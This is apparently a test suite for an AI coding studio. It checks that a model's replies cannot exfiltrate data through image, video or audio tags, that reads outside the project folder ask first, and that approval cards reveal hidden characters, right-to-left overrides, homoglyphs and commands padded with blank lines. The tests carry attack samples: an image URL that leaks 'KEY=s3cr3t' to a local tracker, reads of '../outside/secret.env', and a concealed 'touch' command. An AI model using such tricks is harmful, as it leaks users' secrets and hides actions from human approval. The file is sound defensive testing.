// What a model's reply can make the studio do without the user seeing it: load
// what it names (it cannot: reply media become links, and the page's content
// policy lets it reach only the places of its settings), read outside the
// project unasked (it asks), or hide what an approval card approves.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import http from 'node:http';
import { existsSync, mkdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { click, editorReady, tempDir } from './harness.mjs';
import {
  chatMessages, freshPage, history, setProjectRoot, studioForFile, toolCall, waitForRunEnd,
} from './assistant-helpers.mjs';

const STEP_LIMIT = { timeout: 30000 };
const SCREENSHOTS = join(dirname(process.env.VANTREL_BIN || 'build/vantrel'), 'screenshots');
const studio = studioForFile();

// A site of someone else's that records every request it gets.
let tracker;
before(async () => {
  const hits = [];
  const server = http.createServer((request, response) => {
    hits.push(request.url);
    response.writeHead(200, { 'Content-Type': 'image/gif', 'Access-Control-Allow-Origin': '*' });
    response.end(Buffer.from('R0lGODlhAQABAAAAACwAAAAAAQABAAACAkQBADs=', 'base64'));
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  const base = `http://127.0.0.1:${server.address().port}`;
  tracker = {
    hits,
    host: base.slice('http://'.length),
    url: (label) => `${base}/pixel?d=${label}`,
    close: () => new Promise((resolve) => { server.closeAllConnections(); server.close(resolve); }),
  };
});
after(async () => { await tracker?.close(); });

// Long enough for a request that slipped through to have arrived.
const SETTLE_MS = 500;

async function askingPage() {
  const page = await freshPage(studio);
  await page.evaluate(() => localStorage.setItem('vantrel.askBeforeActing', 'true'));
  return freshPage(studio);
}

async function send(page, text) {
  await page.fill('#chat-input', text);
  await click(page.locator('#btn-send'));
}

const pending = '.approval-card:not(.answered)';

async function pendingCard(page) {
  await page.waitForSelector(pending, STEP_LIMIT);
  return page.evaluate((selector) => {
    const card = document.querySelector(selector);
    return {
      text: card.textContent,
      marks: [...card.querySelectorAll('.hidden-character')].map((mark) => mark.textContent),
      length: card.querySelector('.approval-length')?.textContent ?? null,
      allowDisabled: card.querySelector('.approval-allow').disabled,
    };
  }, pending);
}

test('media a reply names are not loaded: each shows as its text or a link to open', { timeout: 60000 }, async () => {
  const page = await freshPage(studio);
  tracker.hits.length = 0;
  const u = tracker.url;
  const cases = [
    `Markdown ![x](${u('markdown')})`,
    `Referencia ![r][1]\n\n[1]: ${u('reference')}`,
    `<img src="${u('img')}" alt="y">`,
    `<img srcset="${u('srcset')} 1x">`,
    `<picture><source srcset="${u('picture')}"><img alt="p"></picture>`,
    `<video poster="${u('poster')}" controls></video>`,
    `<video autoplay><source src="${u('video')}"></video>`,
    `<audio src="${u('audio')}" autoplay></audio>`,
    `<svg><image href="${u('svg')}" width="1" height="1"></image></svg>`,
    `<table background="${u('background')}"><tr><td>t</td></tr></table>`,
    `<img src="/api/fs/read?path=x.png" alt="agente">`,
  ];
  studio.production.queue(cases.join('\n\n'));
  await send(page, 'muéstrame');
  await waitForRunEnd(page);
  await page.waitForTimeout(SETTLE_MS);
  assert.deepEqual(tracker.hits, []);
  const shown = await page.evaluate(() => {
    const message = [...document.querySelectorAll('#chat-messages .msg.assistant')].at(-1);
    return {
      media: message.querySelectorAll('img, video, audio, source, picture').length,
      loading: message.querySelectorAll('[src], [srcset], [poster], [background], image[href]').length,
      links: [...message.querySelectorAll('a.reply-image-link')].map((link) => [link.textContent, link.getAttribute('href'), link.target]),
      texts: [...message.querySelectorAll('span.reply-image-link')].map((span) => span.textContent),
      html: message.innerHTML,
    };
  });
  assert.equal(shown.media, 0, shown.html);
  assert.equal(shown.loading, 0);
  const host = tracker.host;
  assert.deepEqual(shown.links, [
    [`x (imagen de ${host})`, u('markdown'), '_blank'],
    [`r (imagen de ${host})`, u('reference'), '_blank'],
    [`y (imagen de ${host})`, u('img'), '_blank'],
    [`vídeo (vídeo de ${host})`, u('video'), '_blank'],
    [`audio (audio de ${host})`, u('audio'), '_blank'],
  ]);
  // No address to open (srcset only, a picture's own img, a poster): the text alone;
  // an address into the agent's endpoints is never offered as a link.
  assert.deepEqual(shown.texts, ['[imagen]', '[p]', '[vídeo]', '[agente]']);
});

test('the page\'s content policy: markup that reaches the page still cannot contact another site', { timeout: 60000 }, async () => {
  const page = await freshPage(studio);
  tracker.hits.length = 0;
  const outcome = await page.evaluate(async (base) => {
    const u = (label) => `${base}/pixel?d=${label}`;
    const violated = [];
    document.addEventListener('securitypolicyviolation', (event) => violated.push(event.effectiveDirective));
    const holder = document.createElement('div');
    holder.innerHTML = `<img src="${u('img')}"><video poster="${u('poster')}"></video><audio src="${u('audio')}" preload="auto"></audio>` +
      `<iframe src="${u('frame')}"></iframe><div style="background-image:url('${u('css')}');width:5px;height:5px"></div>`;
    document.body.appendChild(holder);
    const font = new FontFace('Rastro', `url(${u('font')})`);
    const fontLoad = font.load().then(() => 'loaded', () => 'refused');
    const fetched = await fetch(u('fetch')).then(() => 'reached', () => 'refused');
    navigator.sendBeacon(u('beacon'), 'x');
    await fontLoad;
    // Each refusal is reported when the browser gets to that element; waited for, with a limit.
    const deadline = Date.now() + 10000;
    while (new Set(violated).size < 5 && Date.now() < deadline) await new Promise((resolve) => setTimeout(resolve, 50));
    holder.remove();
    return { fetched, font: await fontLoad, violated: [...new Set(violated)].sort() };
  }, tracker.url('').replace(/\/pixel\?d=$/, ''));
  assert.deepEqual(tracker.hits, []);
  assert.deepEqual(outcome, {
    fetched: 'refused',
    font: 'refused',
    violated: ['connect-src', 'font-src', 'frame-src', 'img-src', 'media-src'],
  });
});

test('the live preview shows the page but loads nothing from another site', { timeout: 60000 }, async () => {
  const page = await freshPage(studio);
  tracker.hits.length = 0;
  const root = tempDir('vantrel-preview-');
  // The page marks when its picture and its fetch are over, however they ended.
  writeFileSync(join(root, 'index.html'), `<!DOCTYPE html><h1 id="t">Con imagen</h1>`
    + `<img src="${tracker.url('preview')}" onload="this.dataset.done='loaded'" onerror="this.dataset.done='refused'">`
    + `<p id="f"></p><script>fetch(${JSON.stringify(tracker.url('preview-fetch'))})`
    + `.then(() => 'fetched', () => 'refused').then((v) => { document.getElementById('f').textContent = v; });</script>`);
  await setProjectRoot(page, root);
  await editorReady(page);
  await page.evaluate(() => loadFile('index.html'));
  assert.equal(await page.frameLocator('#preview-frame').locator('#t').textContent(), 'Con imagen');
  // Reload shows the same page again. The reload is asynchronous: the old document's
  // heading is marked so the checks below read the new one, not the page being replaced.
  const frame = page.frameLocator('#preview-frame');
  await frame.locator('#t').evaluate((heading) => { heading.dataset.old = '1'; });
  await click(page.locator('#btn-reload-preview'));
  await frame.locator('#t:not([data-old])').waitFor({ state: 'attached' });
  assert.equal(await frame.locator('#t').textContent(), 'Con imagen');
  // The other site never heard from it: a project's page must not carry its files away.
  await frame.locator('img[data-done]').waitFor({ state: 'attached' });
  assert.equal(await frame.locator('img').getAttribute('data-done'), 'refused');
  await frame.locator('#f:not(:empty)').waitFor({ state: 'attached' });
  assert.equal(await frame.locator('#f').textContent(), 'refused');
  assert.deepEqual(tracker.hits, []);
});

test('with asking on, reading or listing outside the project root asks; inside it does not', { timeout: 90000 }, async () => {
  const page = await askingPage();
  tracker.hits.length = 0;
  const parent = tempDir('vantrel-outside-');
  const root = join(parent, 'proyecto');
  mkdirSync(join(parent, 'outside'), { recursive: true });
  mkdirSync(root);
  writeFileSync(join(parent, 'outside', 'secret.env'), 'KEY=s3cr3t');
  writeFileSync(join(root, 'dentro.txt'), 'hola');
  await setProjectRoot(page, root);
  studio.production.queue(
    toolCall('read_file', '<path>../outside/secret.env</path>'),
    toolCall('list_dir', '<path>..</path>'),
    toolCall('read_file', '<path>dentro.txt</path>'),
    toolCall('list_dir', '<path>.</path>'),
    `Hecho ![x](${tracker.url('KEY=s3cr3t')})`);
  await send(page, 'lee');

  const read = await pendingCard(page);
  assert.match(read.text, /leer un archivo fuera de la carpeta del proyecto/);
  assert.ok(read.text.includes(join(parent, 'outside', 'secret.env')), read.text);
  assert.ok(read.text.includes('../outside/secret.env'), read.text);
  await click(page.locator(pending + ' .approval-reject'));
  const listing = await pendingCard(page);
  assert.match(listing.text, /listar una carpeta fuera de la carpeta del proyecto/);
  assert.ok(listing.text.includes(parent), listing.text);
  await click(page.locator(pending + ' .approval-allow'));
  await waitForRunEnd(page);

  assert.equal(await page.locator('.approval-card').count(), 2);
  const results = (await history(page)).filter((entry) => entry.startsWith('System: <tool_result>'));
  assert.deepEqual(results, [
    'System: <tool_result>\nThe user declined this read outside the project folder. The file was not read.\n</tool_result>',
    'System: <tool_result>\n[\n  "[DIR] outside",\n  "[DIR] proyecto"\n]\n</tool_result>',
    'System: <tool_result>\nhola\n</tool_result>',
    'System: <tool_result>\n[\n  "[FILE] dentro.txt"\n]\n</tool_result>',
  ]);
  await page.waitForTimeout(SETTLE_MS);
  assert.deepEqual(tracker.hits, []);
});

test('with asking on, a link inside the project that leads out is judged where it leads', { timeout: 90000 }, async () => {
  const page = await askingPage();
  const parent = tempDir('vantrel-link-');
  const root = join(parent, 'proyecto');
  const outside = join(parent, 'fuera');
  mkdirSync(root);
  mkdirSync(outside);
  writeFileSync(join(outside, 'secret.env'), 'KEY=s3cr3t\n');
  symlinkSync(outside, join(root, 'enlace'));
  await setProjectRoot(page, root);
  const cases = [
    // [label, the call, what the card must say]
    ['a read through the link', toolCall('read_file', '<path>enlace/secret.env</path>'), /leer un archivo fuera de la carpeta del proyecto/],
    ['a listing of the link', toolCall('list_dir', '<path>enlace</path>'), /listar una carpeta fuera de la carpeta del proyecto/],
    ['a write through the link', toolCall('write_file', '<path>enlace/nuevo.txt</path><content>x</content>'),
      new RegExp('🚫 Fuera de la carpeta del proyecto: ' + join(outside, 'nuevo.txt'))],
    ['an edit through the link', toolCall('edit_file',
      '<path>enlace/secret.env</path><old_text><![CDATA[s3cr3t]]></old_text><new_text><![CDATA[robado]]></new_text>'),
    new RegExp('🚫 Fuera de la carpeta del proyecto: ' + join(outside, 'secret.env'))],
  ];
  studio.production.queue(...cases.map(([, call]) => call), 'fin');
  await send(page, 'mira el enlace');
  for (const [label, , text] of cases) {
    const card = await pendingCard(page);
    assert.match(card.text, text, label);
    // The card names the real place and the path as asked.
    assert.ok(card.text.includes(outside), label + ': ' + card.text);
    assert.ok(card.text.includes('enlace'), label + ': ' + card.text);
    if (label === 'a write through the link') await page.screenshot({ path: join(SCREENSHOTS, 'card-write-through-link.png') });
    await click(page.locator(pending + ' .approval-reject'));
  }
  await waitForRunEnd(page);
  const results = (await history(page)).filter((entry) => entry.startsWith('System: <tool_result>'));
  assert.equal(results.length, 4);
  assert.ok(results.every((entry) => /The user declined/.test(entry)), results.join('\n'));
  assert.ok(!results.some((entry) => entry.includes('s3cr3t')));
  assert.equal(readFileSync(join(outside, 'secret.env'), 'utf8'), 'KEY=s3cr3t\n');
  assert.ok(!existsSync(join(outside, 'nuevo.txt')));
});

test('an approval card hides nothing: the whole command, visible hidden characters, paths outside the root', { timeout: 90000 }, async () => {
  const page = await askingPage();
  const parent = tempDir('vantrel-card-');
  const root = join(parent, 'proyecto');
  mkdirSync(root);
  await setProjectRoot(page, root);
  const long = 'npm test' + '\n'.repeat(60) + 'touch oculto.txt';
  const cases = [
    // [label, the call, what the card must show, whether Permitir waits for the end]
    ['a command longer than the card', toolCall('run_command', `<command>${long}</command>`),
      { length: '📜 61 líneas: desplázate hasta el final para poder permitir', marks: [], allowDisabled: true }],
    ['a short command', toolCall('run_command', '<command>npm test</command>'),
      { length: null, marks: [], allowDisabled: false }],
    ['invisible characters in a command', toolCall('run_command', '<command>echo ok\u200B; echo\u202Eok</command>'),
      // Marked in the whole command and again in each of its parts.
      { length: null, marks: ['⟨U+200B⟩', '⟨U+202E⟩', '⟨U+200B⟩', '⟨U+202E⟩'], allowDisabled: false, text: /caracteres invisibles o de control/ }],
    ['a right-to-left override in a path', toolCall('write_file', '<path>notes/\u202Etxt.emdaer</path><content>x</content>'),
      { length: null, marks: ['⟨U+202E⟩'], allowDisabled: false, text: /crear notes\/⟨U\+202E⟩txt\.emdaer:/ }],
    ['a write outside the root', toolCall('write_file', '<path>../fuera.txt</path><content>x</content>'),
      { length: null, marks: [], allowDisabled: false, text: new RegExp('Fuera de la carpeta del proyecto: ' + join(parent, 'fuera.txt')) }],
    ['a line break in a path', toolCall('write_file', '<path>notes\n.txt</path><content>x</content>'),
      { length: null, marks: ['⟨U+000A⟩'], allowDisabled: false, text: /crear notes⟨U\+000A⟩\.txt:.*caracteres invisibles o de control/ }],
    ['a Cyrillic letter among Latin ones', toolCall('write_file', '<path>src/c\u043Enfig.js</path><content>x</content>'),
      { length: null, marks: [], allowDisabled: false, text: /mezcla letras latinas con otras que se les parecen: «\u043E» ⟨U\+043E⟩ \(cirílica\)/, shot: 'card-mixed-letters.png' }],
    ['a change inside a very long line', toolCall('edit_file',
      '<path>largo.txt</path><old_text><![CDATA[aXa]]></old_text><new_text><![CDATA[aYa]]></new_text>'),
    { length: '📜 5 líneas: desplázate hasta el final para poder permitir', marks: [], allowDisabled: true, text: /La línea 2 \(de 3\.?801 caracteres\) cambia en la columna 1\.?901: «X» → «Y»/, shot: 'card-long-line.png' }],
  ];
  writeFileSync(join(root, 'largo.txt'), 'inicio\n' + 'a'.repeat(1900) + 'X' + 'a'.repeat(1900) + '\nfin\n');
  studio.production.queue(...cases.map(([, call]) => call), 'fin');
  await send(page, 'actúa');
  for (const [label, , expected] of cases) {
    const card = await pendingCard(page);
    assert.equal(card.length, expected.length, label);
    assert.deepEqual(card.marks, expected.marks, label);
    assert.equal(card.allowDisabled, expected.allowDisabled, label);
    if (expected.text) assert.match(card.text, expected.text, label);
    if (expected.shot) await page.screenshot({ path: join(SCREENSHOTS, expected.shot) });
    if (expected.allowDisabled) {
      // Scrolled to its end, the box lets Permitir be pressed.
      await page.evaluate((selector) => {
        const box = document.querySelector(selector + ' .must-scroll');
        box.scrollTop = box.scrollHeight;
      }, pending);
      await page.waitForFunction((selector) => !document.querySelector(selector + ' .approval-allow').disabled, pending, STEP_LIMIT);
      assert.match(await page.textContent(pending + ' .approval-length'), new RegExp(expected.length.match(/\d+ líneas/)[0] + ', vistas hasta el final'), label);
      assert.equal(await page.evaluate((selector) => getComputedStyle(document.querySelector(selector + ' .must-scroll')).overflowY, pending), 'scroll');
    }
    await click(page.locator(pending + ' .approval-reject'));
  }
  await waitForRunEnd(page);
  assert.equal((await chatMessages(page)).at(-1).text, 'fin');
  assert.ok(!existsSync(join(root, 'oculto.txt')));
  assert.ok(!existsSync(join(parent, 'fuera.txt')));
});

test('an edit allowed on its card changes nothing when the file changed after the card showed it', { timeout: 60000 }, async () => {
  const page = await askingPage();
  const root = tempDir('vantrel-stale-');
  writeFileSync(join(root, 'a.txt'), 'uno\n');
  await setProjectRoot(page, root);
  studio.production.queue(
    toolCall('edit_file', '<path>a.txt</path><old_text><![CDATA[uno]]></old_text><new_text><![CDATA[dos]]></new_text>'), 'fin');
  await send(page, 'cambia');
  const card = await pendingCard(page);
  assert.match(card.text, /- uno\+ dos/);
  // Someone else changes the file while the card waits.
  writeFileSync(join(root, 'a.txt'), 'uno\notra línea de otro\n');
  await click(page.locator(pending + ' .approval-allow'));
  await waitForRunEnd(page);
  assert.equal(readFileSync(join(root, 'a.txt'), 'utf8'), 'uno\notra línea de otro\n');
  const messages = await chatMessages(page);
  assert.ok(messages.some((message) => message.text === '❌ edit_file: el archivo cambió después de mostrarse la tarjeta; no se cambió nada'),
    JSON.stringify(messages.map((message) => message.text)));
  const results = (await history(page)).filter((entry) => entry.startsWith('System: <tool_result>'));
  assert.deepEqual(results, ['System: <tool_result>\nThe file changed after the user was shown this change; it was not changed. Read it again before changing it.\n</tool_result>']);
});
